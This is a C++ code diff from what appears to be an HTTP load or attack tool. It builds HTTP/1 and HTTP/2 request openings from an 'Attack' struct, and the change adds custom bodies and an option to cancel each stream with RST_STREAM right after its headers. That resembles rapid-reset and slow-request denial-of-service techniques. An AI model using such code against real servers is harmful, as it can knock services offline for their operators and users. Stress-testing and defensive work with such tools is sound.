@@ -112,9 +112,13 @@ std::string http2_opening(const Attack& a) {
     if (a.token) block += hpack_field("authorization", "Bearer " + *a.token);
     if (a.length) block += hpack_field("content-length", std::to_string(*a.length));
     if (a.pad > 0) block += hpack_field("x-pad", std::string(a.pad, 'p'));
-    const bool ends_at_head = a.end_stream && a.sent == 0;
+    const std::string body = a.body.empty() ? std::string(a.sent, 'b') : a.body;
+    const bool ends_at_head = a.end_stream && body.empty();
     out += http2_frame(kHeaders, (a.head_unfinished ? 0 : kEndHeaders) | (ends_at_head ? kEndStream : 0), id, block);
-    if (a.sent > 0) out += http2_frame(kData, a.end_stream ? kEndStream : 0, id, std::string(a.sent, 'b'));
+    if (!body.empty()) out += http2_frame(kData, a.end_stream ? kEndStream : 0, id, body);
+    if (a.reset_first && k == 0) {
+      out += http2_frame(kRstStream, 0, id, std::string_view("\x00\x00\x00\x08", 4));  // CANCEL
+    }
   }
   return out;
 }
@@ -316,7 +320,7 @@ struct Crowd::Impl : std::enable_shared_from_this<Crowd::Impl> {
     if (!opened) co_return;
     const std::shared_ptr<TlsSocket>& stream = opened->stream;
     const Attack& a = self->attack;
-    const std::string opening = http1_head(a) + std::string(a.sent, 'b');
+    const std::string opening = http1_head(a) + (a.body.empty() ? std::string(a.sent, 'b') : a.body);
     auto [written, n] = co_await asio::async_write(*stream, asio::buffer(opening), asio::as_tuple(asio::use_awaitable));
     if (!written && a.trickle.count() > 0) {
       const std::uint64_t left = a.length.value_or(0) - std::min<std::uint64_t>(a.sent, a.length.value_or(0));
